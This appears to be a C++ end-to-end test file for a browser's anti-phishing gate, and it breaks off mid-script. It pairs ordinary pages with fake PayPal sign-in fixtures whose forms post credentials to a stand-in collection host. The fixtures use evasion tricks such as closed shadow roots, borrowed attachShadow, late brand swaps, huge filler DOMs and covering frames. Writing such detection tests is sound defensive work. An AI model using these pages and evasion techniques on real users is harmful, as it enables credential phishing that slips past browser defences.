// What the browser draws is judged before it is shown, and nothing genuine is held for good. Each invariant
// has a table of hostile pages and, beside it, a table of ordinary pages that must open with their report in
// the usual time; every page is served under a public-looking name through a loopback server acting as the
// proxy, on the browser's own display. Times to open are printed for the record.
#include <chrono>
#include <cstdio>
#include <future>
#include <mutex>
#include <set>
#include <string>
#include <vector>

#include "shell/e2e/screen_support.h"
#include "test_support/http_server.h"
#include "test_support/websocket_server.h"

namespace quorvel::shell::test {
namespace {

constexpr const char* kDrawnFields =
    "<input type=email name=email placeholder=Email><input type=password name=password placeholder=Password>";

std::string drawn_brand_sign_in(const std::string& body_before = "", const std::string& fields = kDrawnFields) {
  return "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title></head><body>"
         "<header><img class=logo src=/logo.svg alt=PayPal></header><main><h1>Log in to PayPal</h1>" + body_before +
         "<form action='https://collect.example.net/submit' method=post>" + fields +
         "<button type=submit>Log In</button></form></main></body></html>";
}

constexpr const char* kSignInLink = "<a href=/account>Sign in</a>";

// A plain news article with `widget` in its text, and `sign_in` in its header.
std::string drawn_news_article(const std::string& widget, const std::string& script = "",
                               const std::string& sign_in = kSignInLink) {
  return "<!doctype html><html><head><meta charset=utf-8><title>Harbour council approves the new ferry timetable"
         "</title></head><body><header><a href=/>Harbour Gazette</a> " + sign_in + "</header><main>"
         "<article><h1>Council approves the new ferry timetable</h1><p>The harbour council voted on Tuesday to run"
         " the morning ferry every twenty minutes from March. Residents had asked for earlier crossings for two"
         " years, and the operator says the new boats make it possible.</p>" + widget +
         "<p>The evening service keeps its hourly crossings. Fares stay as they are until the autumn review.</p>"
         "</article></main>" + script + "</body></html>";
}

struct DrawnIsJudged : ::testing::Test {
  PrivateDisplay display;
  qt::HttpServer server;
  qt::TempDir data;
  std::unique_ptr<Browser> b;
  // Lets held responses finish when the test ends (the server's stop lets them go too).
  std::promise<void> release_all;
  std::shared_future<void> released = release_all.get_future().share();

  void SetUp() override {
    ASSERT_FALSE(display.name().empty());
    auto env = proxied_env(server.url(""));
    env["DISPLAY"] = display.name();
    b = std::make_unique<Browser>(data.path(), std::vector<std::string>{}, env);
    ASSERT_TRUE(b->wait_ready()) << b->process().err_so_far();
  }
  void TearDown() override { release_all.set_value(); }
  void page(const std::string& url, std::string html) {
    server.route(url, [html = std::move(html)](const qt::HttpRequest&) {
      return qt::HttpResponse::text(200, html, "text/html");
    });
  }
  // A page whose first `sent` bytes come at once and whose rest never comes while the test runs.
  void unending_page(const std::string& url, std::string html, std::size_t sent) {
    server.route(url, [html = std::move(html), sent, this](const qt::HttpRequest&) {
      auto r = qt::HttpResponse::text(200, html, "text/html");
      r.hold_at = sent;
      r.release = released;
      return r;
    });
  }
  void send(const base::json& command) { b->send(command.dump()); }
  std::optional<base::json> gate_after(std::size_t after, const std::string& url, const std::string& state) {
    return b->find_message_after(after, [&](const base::json& m) {
      return is_type(m, "gate") && m.value("state", "") == state && m.value("url", "") == url;
    }, kPatience);
  }
  base::json last_report(const std::string& url) {
    base::json found;
    for (const auto& m : b->messages())
      if (is_type(m, "report") && m["report"].value("url", "") == url) found = m;
    return found;
  }
  std::string trail(std::size_t after) {
    std::string seen;
    auto all = b->messages();
    for (std::size_t i = after; i < all.size(); ++i) {
      if (is_type(all[i], "gate")) seen += all[i].dump().substr(0, 300) + "\n";
      if (is_type(all[i], "report"))
        seen += "report " + all[i]["report"].value("url", "") + " spoof " +
                all[i]["report"]["spoof"].dump().substr(0, 200) + " fuse " + all[i]["fuse"].dump().substr(0, 200) + "\n";
    }
    return seen + b->process().err_so_far().substr(0, 3000);
  }
  // The page's gate after `mark`: the state its last gate message said, open when none came (a host
  // remembered clean is shown from the load's start, which says nothing new).
  std::string gate_state_after(std::size_t mark, const std::string& url) {
    std::string state = "open";
    auto all = b->messages();
    for (std::size_t i = mark; i < all.size(); ++i)
      if (is_type(all[i], "gate") && all[i].value("url", "") == url) state = all[i].value("state", "");
    return state;
  }
  // Opens a genuine page: its gate opens, with its report, and never blocks.
  void expect_shown(const std::string& url, const std::string& name) {
    std::size_t mark = b->messages().size();
    auto start = std::chrono::steady_clock::now();
    send({{"cmd", "navigate"}, {"url", url}});
    ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
      return is_type(m, "report") && m["report"].value("url", "") == url;
    }, kPatience)) << trail(mark);
    ASSERT_TRUE(eventually([&] { return gate_state_after(mark, url) == "open"; }, kPatience)) << trail(mark);
    auto opened = std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::steady_clock::now() - start);
    std::printf("[ genuine ] %s: open with its report after %lld ms\n", name.c_str(), (long long)opened.count());
    auto all = b->messages();
    for (std::size_t i = mark; i < all.size(); ++i)
      EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("state", "") == "blocked") << trail(mark);
  }
  // Opens a hostile page: held (blocked, of `kind`), never shown before unless `may_show_first` (what the
  // engine tells of its fields may come a moment after the page was first judged).
  void expect_held(const std::string& url, const std::string& kind, bool may_show_first = false) {
    std::size_t mark = b->messages().size();
    send({{"cmd", "navigate"}, {"url", url}});
    auto gate = gate_after(mark, url, "blocked");
    ASSERT_TRUE(gate) << trail(mark);
    EXPECT_EQ((*gate)["kind"], kind) << trail(mark);
    auto all = b->messages();
    for (std::size_t i = mark; i < all.size() && !may_show_first; ++i) {
      if (is_type(all[i], "gate") && all[i].value("state", "") == "blocked") break;
      EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("state", "") == "open" && all[i].value("url", "") == url)
          << "shown before it was judged\n" << trail(mark);
    }
  }
};

// A part of a page the browser cannot read (a closed root no script attached, an empty custom element
// drawn as big as a field) holds the page only when what was read asks for a sign-in; the kept closed roots
// of a page of many small widgets are read, however many; the hold ends in a choice.
TEST_F(DrawnIsJudged, AnUnreadPartHoldsOnlyAPageThatAsksForASignIn) {
  const std::string site = "http://www.harbourgazette.news";
  std::string stars;
  for (int i = 0; i < 70; ++i) stars += "<star-icon></star-icon>";
  const std::string sign_in_button = "<button type=button>Sign in</button>";
  // A documentation page whose search box is a component with a closed root of the parser: the engine
  // knows its field, so the root is read.
  const std::string docs =
      "<!doctype html><html><head><meta charset=utf-8><title>Tidetable docs: configuration</title></head><body>"
      "<header><a href=/>Tidetable</a> <doc-search style='display:block;width:320px;height:36px'>"
      "<template shadowrootmode=closed><form role=search action=/search><input type=search name=q"
      " placeholder='Search the docs'></form></template></doc-search> <button>Log in</button></header><main>"
      "<h1>Configuration</h1><p>Tidetable reads its settings from tidetable.toml beside the project. Every key"
      " has a default, so an empty file is a valid configuration.</p></main></body></html>";
  const std::pair<const char*, std::string> genuine[] = {
      {"/ad-slot", drawn_news_article("<ad-slot style='display:block;width:300px;height:250px'></ad-slot>")},
      // A "Sign in" button in the header leads to a sign-in elsewhere: no sign-in is asked here.
      {"/ad-slot-button", drawn_news_article("<ad-slot style='display:block;width:300px;height:250px'></ad-slot>",
                                             "", sign_in_button)},
      {"/comment-thread", drawn_news_article("<comment-thread style='display:block;width:640px;height:400px'>"
                                             "</comment-thread>", "", sign_in_button)},

      {"/lite-youtube", drawn_news_article("<lite-youtube videoid=abc style='display:block;width:560px;height:315px'>"
                                     "</lite-youtube>")},
      {"/stars", drawn_news_article("<p>Rate this story: " + stars + "</p>",
                              "<script>customElements.define('star-icon', class extends HTMLElement { constructor() {"
                              " super(); this.attachShadow({mode: 'closed'}).innerHTML = '&#9733;'; } });</script>")},
  };
  for (const auto& [path, html] : genuine) {
    SCOPED_TRACE(path);
    page(site + path, html);
    expect_shown(site + path, path);
  }
  // Read whole: never held for a part not read.
  const std::string docs_url = "http://docs.tidetable.dev/configuration";
  page(docs_url, docs);
  std::size_t docs_mark = b->messages().size();
  expect_shown(docs_url, "docs page with a search box in a closed root");
  auto all = b->messages();
  for (std::size_t i = docs_mark; i < all.size(); ++i)
    EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("unreadable", false)) << trail(docs_mark);

  // What a closed root of the parser holds that is no form control stays unread: boxes a script makes into
  // fields. (A form in such a root is read through the engine's fields: see AFieldInAnyRootIsKnownAndJudged.)
  const std::string closed_boxes =
      "<template shadowrootmode=closed><div contenteditable=true aria-label=Email></div>"
      "<div contenteditable=true aria-label=Password style='-webkit-text-security:disc'></div>"
      "<div role=button>Continue</div></template>";
  const std::pair<std::string, std::string> attacks[] = {
      // The brand named beside such a root.
      {"http://www.paypal.help/closed-boxes",
       drawn_brand_sign_in("<login-box style='display:block;width:320px;height:200px'>" + closed_boxes + "</login-box>", "")},
      // No brand, but a heading asking to sign in.
      {"http://accounts-review.help/closed-boxes",
       "<!doctype html><html><head><title>Account review</title></head><body><h1>Sign in to continue</h1>"
       "<login-box style='display:block;width:320px;height:200px'>" + closed_boxes + "</login-box></body></html>"},
  };
  for (const auto& [url, html] : attacks) {
    SCOPED_TRACE(url);
    page(url, html);
    expect_held(url, "unread");
  }
  // The choice, made with the pointer: the card says why, and See anyway shows the page.
  ASSERT_TRUE(eventually([&] {
    return b->eval("(() => { const c = document.getElementById('gateBlocked'); return !!c && !c.hidden &&"
                   " c.textContent.includes('Not judged: part of this page could not be read'); })()") == "true";
  }, kPatience)) << b->eval("document.getElementById('gateBlocked').textContent");
  Input input(display.name());
  take_focus(*b, input, display.name());
  std::size_t mark = b->messages().size();
  click_in_view(*b, input, "#gateBlocked .gate-see");
  EXPECT_TRUE(gate_after(mark, attacks[1].first, "open")) << trail(mark);
}

// A sign-in form in a root no script of the browser's was given, however the page made it: the engine's
// own notice of the fields it associates lets the browser read it, and the page is judged as if the form
// were in plain sight, before it is shown. Such roots on pages that claim nobody are shown.
TEST_F(DrawnIsJudged, AFieldInAnyRootIsKnownAndJudged) {
  const std::string form = "<form action='https://collect.example.net/submit'>" + std::string(kDrawnFields) +
                           "<button>Log In</button></form>";
  const std::string closed = "<template shadowrootmode=closed>" + form + "</template>";
  const std::string q_closed = base::json(closed).dump();
  const std::string q_form = base::json(form).dump();
  const std::pair<const char*, std::string> attacks[] = {
      {"/declarative-div", "<div>" + closed + "</div>"},
      {"/display-contents", "<login-box style='display:contents'>" + closed + "</login-box>"},
      {"/set-html-unsafe",
       "<div id=h></div><script>document.getElementById('h').setHTMLUnsafe(" + q_closed + ");</script>"},
      {"/document-write", "<script>document.write('<div>' + " + q_closed + " + '</div>');</script>"},
      {"/parse-html-unsafe", "<script>document.currentScript.after(document.adoptNode(Document.parseHTMLUnsafe("
                             "'<div>' + " + q_closed + " + '</div>').body.firstChild));</script>"},
      // A clone of a clonable closed root, its original gone.
      {"/clone-of-clonable", "<div id=src><template shadowrootmode=closed shadowrootclonable>" + form +
                             "</template></div><script>const src = document.getElementById('src');"
                             "src.after(src.cloneNode(true)); src.remove();</script>"},
      // The attachShadow of a frame of the page's own origin, called once that frame is gone.
      {"/removed-frames-attach", "<div id=box></div><script>const f = document.createElement('iframe');"
                                 "document.body.append(f); const attach = f.contentWindow.Element.prototype.attachShadow;"
                                 "f.remove(); attach.call(document.getElementById('box'), {mode: 'closed'}).innerHTML = " +
                                     q_form + ";</script>"},
  };
  // A field is what draws or takes a secret, not only what has the type: a text input drawn with text
  // security in a closed root of the parser, a contenteditable password box, one-time-code boxes of divs.
  const std::pair<const char*, std::string> drawn_secrets[] = {
      {"/text-security-in-root",
       "<div><template shadowrootmode=closed><form action='https://collect.example.net/submit'><input type=email "
       "name=email placeholder=Email><input type=text name=pw placeholder=Password style='-webkit-text-security:disc'>"
       "<button>Log In</button></form></template></div>"},
      {"/editable-password",
       "<form action='https://collect.example.net/submit'><div contenteditable=true aria-label=Email></div>"
       "<div contenteditable=true aria-label=Password></div><button>Log In</button></form>"},
      {"/code-boxes",
       "<p>We sent a code to your phone.</p><div>" + [] {
         std::string boxes;
         for (int i = 1; i <= 6; ++i)
           boxes += "<div contenteditable=true role=textbox aria-label='Verification code digit " + std::to_string(i) +
                    "' style='display:inline-block;width:30px;height:30px;border:1px solid'></div>";
         return boxes;
       }() + "</div><button>Verify</button>"},
  };
  // Fields in such roots on pages that claim nobody, and editable boxes and text-security fields there:
  // judged with them, and shown.
  const std::pair<std::string, std::string> genuine[] = {
      {"http://www.harbournotes.app/note",
       "<!doctype html><html><head><meta charset=utf-8><title>Harbour notes</title></head><body><h1>Today</h1>"
       "<div contenteditable=true role=textbox aria-label=Note style='min-height:200px'>Buy rope.</div></body></html>"},
      {"http://router.harbourhome.net/wifi",
       "<!doctype html><html><head><meta charset=utf-8><title>Home router: Wi-Fi</title></head><body><h1>Wi-Fi</h1>"
       "<form action=/wifi method=post><label>Network name <input name=ssid></label><label>Network key <input "
       "name=key style='-webkit-text-security:disc'></label><button>Save</button></form></body></html>"},
      {"http://www.harbourgazette.news/search",
       drawn_news_article("<site-search><template shadowrootmode=closed><form action=/search><input type=search "
                          "name=q placeholder='Search the Gazette'><button>Search</button></form></template></site-search>")},
      {"http://www.bluedoorcafe.co.uk/gift-card",
       "<!doctype html><html><head><meta charset=utf-8><title>The Blue Door Cafe: gift cards</title></head><body>"
       "<h1>Gift cards</h1><p>Give a breakfast on Mill Lane.</p><pay-box><template shadowrootmode=closed><form "
       "action=/pay method=post><input name=card autocomplete=cc-number placeholder='Card number'><input name=exp "
       "autocomplete=cc-exp placeholder=MM/YY><button>Pay</button></form></template></pay-box></body></html>"},
  };
  for (const auto& [url, html] : genuine) {
    SCOPED_TRACE(url);
    page(url, html);
    expect_shown(url, url);
  }
  std::vector<std::pair<std::string, std::string>> held(std::begin(attacks), std::end(attacks));
  held.insert(held.end(), std::begin(drawn_secrets), std::end(drawn_secrets));
  for (const auto& [path, body] : held) {
    SCOPED_TRACE(path);
    const std::string url = "http://www.paypal.help" + std::string(path);
    page(url, "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title></head>"
              "<body><header><img class=logo src=/logo.svg alt=PayPal></header><main><h1>Log in to PayPal</h1>" +
                  body + "</main></body></html>");
    expect_held(url, "spoof");
  }
}

// A frame of a builder's hosting that covers a hand-made page is the frame's own AI-built verdict, never the
// page's gate; a covering frame that impersonates still holds the page.
TEST_F(DrawnIsJudged, ACoveringFramesAiVerdictIsItsOwn) {
  const std::string cafe = "http://www.bluedoorcafe.co.uk/";
  const std::string booking = "http://bluedoor-booking.lovable.app/";
  page(cafe,
       "<!doctype html><html><head><meta charset=utf-8><title>The Blue Door Cafe</title><style>body{margin:0}"
       "iframe{width:100vw;height:85vh;border:0;display:block}</style></head><body><header><h1>The Blue Door Cafe"
       "</h1><p>Breakfast and lunch on Mill Lane since 1987. Book a table below.</p></header>"
       "<iframe src='" + booking + "'></iframe></body></html>");
  page(booking,
       "<!doctype html><html><head><meta charset=utf-8><title>Book a table</title>"
       "<script type=module src='https://cdn.gpteng.co/gptengineer.js'></script></head><body><div id=root>"
       "<h2>Book a table</h2><form><label>Name <input name=name></label><label>Date <input type=date name=d>"
       "</label><label>Guests <input type=number name=g></label><button>Book</button></form></div></body></html>");
  expect_shown(cafe, "cafe with a builder's booking frame");
  EXPECT_EQ(last_report(cafe)["report"]["url"], cafe);
}

// A document still being read is judged as it is drawn: a sign-in form sent at once, the rest never. (Each
// first part is a few kilobytes, as a real page's head and form are: the engine's content sniffing waits
// for its first 512 bytes before it shows anything.)
TEST_F(DrawnIsJudged, ADocumentStillBeingReadIsJudgedAsDrawn) {
  std::string style = "<style>";
  for (int i = 0; i < 40; ++i) style += ".c" + std::to_string(i) + "{margin:0 auto;padding:4px 8px;color:#234}";
  style += "</style>";
  const std::string club = "http://members.riversiderowing.club/login";
  std::string club_html =
      "<!doctype html><html><head><meta charset=utf-8><title>Riverside Rowing Club: members</title>" + style +
      "</head><body>"
      "<h1>Members' area</h1><form action='/login' method=post><input name=user placeholder='Member number'>"
      "<input type=password name=pw placeholder=Password><button>Sign in</button></form>";
  const std::size_t club_sent = club_html.size();
  club_html += "<p>Crew lists, the boat booking sheet and the winter training plan.</p></body></html>";
  unending_page(club, club_html, club_sent);
  expect_shown(club, "club sign-in page whose rest never comes");
  EXPECT_EQ(last_report(club)["sign_in"], true);
  // No sensitive field drawn: what is drawn is judged and shown, long before the gate's last resort.
  const std::string news = "http://www.harbourgazette.news/ferries";
  std::string news_html = drawn_news_article("<p>Timetables are posted at both piers.</p>");
  news_html.insert(news_html.find("</head>"), style);
  unending_page(news, news_html, news_html.find("<p>The evening service"));
  expect_shown(news, "news page whose rest never comes");
  EXPECT_EQ(last_report(news)["sign_in"], false);

  const std::string phish = "http://www.paypal.help/slow";
  std::string phish_html = drawn_brand_sign_in();
  phish_html.insert(phish_html.find("</head>"), style);
  const std::size_t phish_sent = phish_html.find("</main>");
  unending_page(phish, phish_html, phish_sent);
  expect_held(phish, "spoof");
  // Keys typed where its password field is drawn, through the real pointer and keyboard, never reach it.
  Input input(display.name());
  take_focus(*b, input, display.name());
  auto area = b->eval_json("(() => { const r = document.getElementById('viewport').getBoundingClientRect();"
                           " return JSON.stringify([r.left, r.top]); })()");
  auto field = base::json::parse(b->page_eval("(() => { const r = document.querySelector('input[type=password]')"
                                              ".getBoundingClientRect(); return JSON.stringify([r.left + r.width / 2,"
                                              " r.top + r.height / 2]); })()"), nullptr, false);
  if (field.is_string()) field = base::json::parse(field.get<std::string>(), nullptr, false);
  ASSERT_TRUE(area.is_array() && field.is_array()) << area.dump() << field.dump();
  b->eval("window.__keys = 0; addEventListener('keydown', () => { window.__keys++; }, true); 1");
  ASSERT_TRUE(input.click(area[0].get<int>() + field[0].get<int>() + input.dx(),
                          area[1].get<int>() + field[1].get<int>() + input.dy()));
  ASSERT_TRUE(input.run({"type", "--delay", "30", "hunter2"}));
  // The held page's card took them all; its field has none.
  ASSERT_TRUE(eventually([&] { return b->eval("String(window.__keys)") == "\"7\""; })) << b->eval("String(window.__keys)");
  EXPECT_EQ(b->page_eval("document.querySelector('input[type=password]').value"), "\"\"");

  // The same copy in a frame of another site that covers a neutral page, its response never ending.
  const std::string framed = "http://paypal-account-check.weebly.com/slow";
  unending_page(framed, phish_html, phish_sent);
  const std::string cover = "http://www.rewards-centre.help/slow-frame";
  page(cover, "<!doctype html><html><head><meta charset=utf-8><title>Rewards</title><style>body{margin:0}"
              "iframe{width:100vw;height:100vh;border:0;display:block}</style></head><body><iframe src='" +
                  framed + "'></iframe></body></html>");
  expect_held(cover, "spoof", true);
}

// A frame of another site (or of no origin, which is judged as a page of the page's own address, scripts
// or none) that draws a sign-in field is judged whatever share of the view it covers, wherever its element
// stands: the page is held where the frame's document is an impersonation (a copy on free hosting), and
// shown with the frame's report naming the brand where it is a possible one (a tenant of an identity
// service, Okta's too, or the page's own content in a frame of no origin). The frame's document may load
// after the page was first judged, so the page may have been shown first. Frames that ask for nothing are
// shown.
TEST_F(DrawnIsJudged, AFrameThatDrawsASignInFieldIsJudgedWhateverItCovers) {
  const std::string framed = "http://paypal-account-check.weebly.com/login";
  page(framed, drawn_brand_sign_in());
  server.route("http://paypal-account-check.weebly.com/logo.svg", [](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, "<svg xmlns='http://www.w3.org/2000/svg'/>", "image/svg+xml");
  });
  const std::string tenant = "http://login-7.us.auth0.com/u/login";
  page(tenant, drawn_brand_sign_in());
  const std::string okta_tenant = "http://login-7.okta.com/signin";
  page(okta_tenant, drawn_brand_sign_in());
  // A frame of another site that holds only the form: the page around it draws the brand.
  const std::string form_only = "http://secure-forms-7.weebly.com/f";
  page(form_only, "<!doctype html><html><head><meta charset=utf-8><title>Form</title></head><body><form "
                  "action='https://collect.example.net/submit' method=post>" + std::string(kDrawnFields) +
                  "<button>Log In</button></form></body></html>");
  // A shop's checkout whose card fields come in its payment provider's frame.
  const std::string card_frame = "http://pay.harbourpayments.net/card";
  page(card_frame, "<!doctype html><html><head><meta charset=utf-8><title>Card</title></head><body><form action=/pay "
                   "method=post><input name=card autocomplete=cc-number placeholder='Card number'><input name=exp "
                   "autocomplete=cc-exp placeholder=MM/YY><input name=cvc autocomplete=cc-csc placeholder=CVC>"
                   "</form></body></html>");
  auto top = [](const std::string& body, const std::string& style = "") {
    return "<!doctype html><html><head><meta charset=utf-8><title>Rewards</title><style>body{margin:0}" + style +
           "</style></head><body><h2>Your rewards are waiting</h2>" + body + "</body></html>";
  };
  const std::string frame = "<iframe src='" + framed + "' style='width:60vw;height:75vh;border:0'></iframe>";
  const std::string preview = "<p>A comment you wrote, as others will see it:</p><blockquote>See you at the pier.</blockquote>";
  const std::pair<const char*, std::string> genuine[] = {
      {"/comment-preview", top("<iframe sandbox srcdoc=" + base::json(preview).dump() + " style='width:60vw;height:40vh'></iframe>")},
      {"/map-data-frame", top("<iframe src=" + base::json("data:text/html,<p>Mill Lane, opposite the pier</p>").dump() +
                              " style='width:60vw;height:40vh'></iframe>")},
  };
  for (const auto& [path, html] : genuine) {
    SCOPED_TRACE(path);
    const std::string url = "http://www.rewards-centre.help" + std::string(path);
    page(url, html);
    expect_shown(url, path);
  }
  const std::string checkout = "http://www.bluedoorcafe.co.uk/checkout";
  page(checkout, "<!doctype html><html><head><meta charset=utf-8><title>The Blue Door Cafe: checkout</title></head>"
                 "<body><header><img class=logo src=/door.png alt='The Blue Door Cafe'></header><h1>Checkout</h1>"
                 "<p>Two breakfast vouchers, 24.00</p><iframe src='" + card_frame +
                     "' style='width:420px;height:220px;border:0'></iframe><button>Pay 24.00</button></body></html>");
  expect_shown(checkout, "checkout with a card frame of its payment provider");
  struct Attack {
    const char* path;
    std::string html;
    // Empty: held as an impersonation of PayPal. Else the address the report naming PayPal is of.
    std::string judged_as = {};
  };
  const std::string site = "http://www.rewards-centre.help";
  const Attack attacks[] = {
      {"/one-at-45", top(frame)},
      {"/two-at-45", top(frame + frame)},
      {"/form-frame-under-brand",
       "<!doctype html><html><head><title>PayPal: Log in</title></head><body><h1>Log in to PayPal</h1><iframe src='" +
           framed + "' style='width:40vw;height:75vh;border:0'></iframe></body></html>"},
      {"/object", top("<object data='" + framed + "' type='text/html' style='width:60vw;height:70vh'></object>")},
      {"/embed", top("<embed src='" + framed + "' type='text/html' style='width:60vw;height:70vh'>")},
      {"/data-frame", top("<iframe src=" + base::json("data:text/html," + drawn_brand_sign_in()).dump() +
                          " style='width:60vw;height:70vh'></iframe>"), site + "/data-frame"},
      {"/sandboxed-srcdoc", top("<iframe sandbox='allow-forms allow-scripts' srcdoc=" +
                                base::json(drawn_brand_sign_in()).dump() + " style='width:60vw;height:70vh'></iframe>"),
       site + "/sandboxed-srcdoc"},
      {"/sandboxed-srcdoc-no-scripts", top("<iframe sandbox='allow-forms' srcdoc=" + base::json(drawn_brand_sign_in()).dump() +
                                           " style='width:60vw;height:70vh'></iframe>"),
       site + "/sandboxed-srcdoc-no-scripts"},
      {"/tenant-frame", top("<iframe src='" + tenant + "' style='width:50vw;height:70vh;border:0'></iframe>"), tenant},
      {"/okta-tenant-frame", top("<iframe src='" + okta_tenant + "' style='width:50vw;height:70vh;border:0'></iframe>"),
       okta_tenant},
      {"/frame-in-closed-root",
       top("<div id=box></div><script>document.getElementById('box').attachShadow({mode: 'closed'}).innerHTML = " +
           base::json(frame).dump() + ";</script>")},
      // The page draws the logo, the title and "Log in to PayPal"; a frame of another site beside them holds
      // only the form.
      {"/brand-beside-form-frame",
       "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title></head><body>"
       "<header><img class=logo src=/logo.svg alt=PayPal></header><h1>Log in to PayPal</h1><iframe src='" + form_only +
           "' style='width:40vw;height:75vh;border:0'></iframe></body></html>"},
      {"/growing-frame",
       top("<iframe src='" + framed + "' class=grow style='border:0'></iframe>",
           "@keyframes grow{from{width:40vw;height:60vh}to{width:100vw;height:100vh}}"
           ".grow{animation:grow 3s forwards;width:40vw;height:60vh}")},
  };
  for (const Attack& a : attacks) {
    SCOPED_TRACE(a.path);
    const std::string url = site + a.path;
    page(url, a.html);
    std::size_t mark = b->messages().size();
    send({{"cmd", "navigate"}, {"url", url}});
    if (!a.judged_as.empty()) {
      ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
        return is_type(m, "report") && m["report"].value("url", "") == a.judged_as && m.value("sign_in", false) &&
               m["report"]["spoof"].value("brand", base::json()) == "PayPal" &&
               m["report"]["spoof"].value("level", "none") != "none";
      }, kPatience)) << trail(mark);
      continue;
    }
    auto gate = gate_after(mark, url, "blocked");
    ASSERT_TRUE(gate) << trail(mark);
    EXPECT_EQ((*gate)["kind"], "spoof") << trail(mark);
    EXPECT_EQ((*gate)["spoof"]["brand"], "PayPal") << trail(mark);
  }
}

// What names a page with a password field is watched however it changes: a brand swapped in later (a text
// node rewritten, a style sheet rule added, a logo's alt text) gets the page judged again, as a possible
// impersonation of the brand now named. The page makes
// its change when the test asks, long after its timed scans.
TEST_F(DrawnIsJudged, ABrandSwappedInLaterIsJudged) {
  const std::string site = "http://secure-account-centre.help";
  const std::string html =
      "<!doctype html><html><head><meta charset=utf-8><title>Account centre</title><style>h1{font-size:20px}</style>"
      "</head><body><header><img class=logo src=/mark.png alt='Account centre'></header><h1>Log in to Acme<b></b></h1>"
      "<form action='https://collect.example.net/s' method=post>" + std::string(kDrawnFields) +
      "<button>Log In</button></form><script>addEventListener('message', (e) => { try { eval(e.data); } catch (x) {} });"
      "</script></body></html>";
  const std::pair<const char*, std::string> swaps[] = {
      {"/text-node", "document.querySelector('h1').firstChild.data = 'Log in to PayPal'"},
      {"/style-rule", "document.querySelector('h1').firstChild.data = 'Log in to ';"
                      "document.styleSheets[0].insertRule(\"h1::after{content:'PayPal'}\", 1)"},
      {"/logo-alt", "document.querySelector('img').alt = 'PayPal'; document.title = 'PayPal'"},
      // Text a style sheet puts after an element inside the heading; a heading of another level; the logo's
      // picture swapped; the name drawn big and bold above the form in no heading at all.
      {"/inside-heading", "document.styleSheets[0].insertRule(\"h1 b::after{content:' PayPal'}\", 1)"},
      {"/h4", "document.querySelector('form').insertAdjacentHTML('beforebegin', '<h4>PayPal</h4>')"},
      {"/logo-src", "document.querySelector('img').src = '/paypal-logo.svg'"},
      {"/big-div", "document.querySelector('form').insertAdjacentHTML('beforebegin',"
                   " \"<div style='font:bold 40px sans-serif'>PayPal</div>\")"},
  };
  for (const auto& [path, change] : swaps) {
    SCOPED_TRACE(path);
    const std::string url = site + path;
    page(url, html);
    std::size_t mark = b->messages().size();
    send({{"cmd", "navigate"}, {"url", url}});
    ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
      return is_type(m, "report") && m["report"].value("url", "") == url;
    }, kPatience)) << trail(mark);
    ASSERT_TRUE(eventually([&] { return gate_state_after(mark, url) == "open"; }, kPatience)) << trail(mark);
    EXPECT_EQ(last_report(url)["report"]["spoof"]["warn"], false) << trail(mark);
    std::size_t before = b->messages().size();
    b->page_eval("window.postMessage(" + base::json(change).dump() + ", '*'); 1");
    // Judged again: the new report names the brand now shown.
    ASSERT_TRUE(b->wait_for_message_after(before, [&](const base::json& m) {
      return is_type(m, "report") && m["report"].value("url", "") == url &&
             m["report"]["spoof"].value("brand", base::json()) == "PayPal";
    }, kPatience)) << trail(mark);
  }
}

// A page too big to walk whole (more elements than one walk reads) is read where it draws: the open roots
// its scripts attach are known wherever they stand, those drawn in the view are found where they are hit,
// and what lies past the cut is a part not read, which holds a page that asks for a sign-in or names a
// brand. A long list or a big table that asks for nothing is judged on what was read and shown. The rows'
// roots come after 210,000 elements that a script of the page makes before them.
TEST_F(DrawnIsJudged, APagePastTheWalksReachIsReadWhereItDrawsOrHeld) {
  const std::string filler =
      "<script>{ const many = document.createDocumentFragment(); for (let i = 0; i < 210000; ++i)"
      " many.appendChild(document.createElement('i')); document.body.appendChild(many); }</script>";
  const std::string brand = "<h1>Log in to PayPal</h1><img class=logo src=/logo.svg alt=PayPal>";
  const std::string at_top = "position:fixed;top:0;left:0;width:100%;height:120px;background:#fff";
  const std::string form = "<form action='https://collect.example.net/submit' method=post style='margin-top:140px'>" +
                           std::string(kDrawnFields) + "<button>Continue</button></form>";
  auto neutral = [](const std::string& body) {
    return "<!doctype html><html><head><meta charset=utf-8><title>Account centre</title></head><body>" + body +
           "</body></html>";
  };
  struct Attack {
    const char* path;
    std::string html;
    const char* kind;
    bool brand_read;  // the root that names the brand is read, so the report names it
  };
  const Attack attacks[] = {
      // The brand in an open root a script attaches past the cut, out of the view.
      {"/script-root",
       neutral(form + filler + "<div id=h></div><script>document.getElementById('h')"
               ".attachShadow({mode: 'open'}).innerHTML = " + base::json(brand).dump() + ";</script>"),
       "spoof", true},
      // The same root written by the parser: no script attached it, but it is drawn in the view.
      {"/drawn-declarative",
       neutral(form + filler + "<div style='" + at_top + "'><template shadowrootmode=open>" + brand +
               "</template></div>"),
       "spoof", true},
      // Past the cut and out of the view: not read, on a page that draws a password field.
      {"/unseen-declarative",
       neutral(form + filler + "<div style='margin-top:300vh'><template shadowrootmode=open>" + brand +
               "</template></div>"),
       "unread", false},
      // The brand is on the page, and what may ask for the sign-in lies past the cut.
      {"/brand-before-cut",
       neutral(brand + filler + "<div style='margin-top:300vh'><template shadowrootmode=open>"
               "<div contenteditable=true aria-label=Email></div>"
               "<div contenteditable=true aria-label=Password style='-webkit-text-security:disc'></div></template></div>"),
       "unread", false},
  };
  for (const auto& row : attacks) {
    SCOPED_TRACE(row.path);
    const std::string url = std::string("http://secure-account-centre.help") + row.path;
    page(url, row.html);
    expect_held(url, row.kind);
    if (row.brand_read) {
      EXPECT_EQ(last_report(url)["report"]["spoof"]["brand"], "PayPal");
    }
  }

  const std::string site = "http://www.harbourtides.info";
  // Rows of a feed rather than a list's items: the engine itself lays out 105,000 list items for about a
  // minute.
  const std::string list =
      "<h1>Harbour notices, 1990 to 2026</h1><div id=l></div><script>{ const l = document.getElementById('l');"
